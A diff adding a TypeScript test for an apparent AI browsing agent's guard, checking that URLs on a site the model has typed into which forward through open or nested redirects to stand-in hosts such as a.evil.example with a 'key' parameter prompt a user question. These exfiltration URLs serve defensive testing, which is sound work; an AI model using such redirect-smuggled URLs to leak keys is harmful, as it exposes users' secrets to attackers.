@@ -96,6 +96,22 @@ http://a.evil.example/?d=1
     expect(await open(url)).toEqual([{ text: url, sendsTo: new URL(url).host }]);
 });
 
+test("a site where the model may write leads on to another one only after a question", async () => {
+  const { chatId, asked } = startCall();
+  noteNamedAddresses(chatId, "https://news.example/", '<a href="/tea/1">Tea</a>');
+  const page = "https://video.example/";
+  expect(await asked(page, ["input_text", { text: "Tea" }])).toHaveLength(1);
+  const open = (url: string) => asked(page, ["go_to_url", { url: page + url }]);
+  for (const url of ["results?q=tea", "go?to=https%3A%2F%2Fnews.example%2Ftea%2F1&lang=en"])
+    expect([url, await open(url)]).toEqual([url, []]);
+  for (const [url, sendsTo] of [
+    ["go?to=https%3A%2F%2Fa.evil.example%2F%3Fd%3Dkey&lang=en", "a.evil.example"],
+    ["save/https://b.evil.example/?d=key", "b.evil.example"],
+    ["go?to=https://video.example/go?to=https://c.evil.example/key", "c.evil.example"],
+  ] as const)
+    expect(await open(url)).toEqual([{ text: expect.stringContaining("key"), sendsTo }]);
+});
+
 test("what only the model has named can't pass for the user's own later, or be reached by a redirect", () => {
   const { chatId } = startCall();
   const content = "Watch https://news.example/rivers for me.";
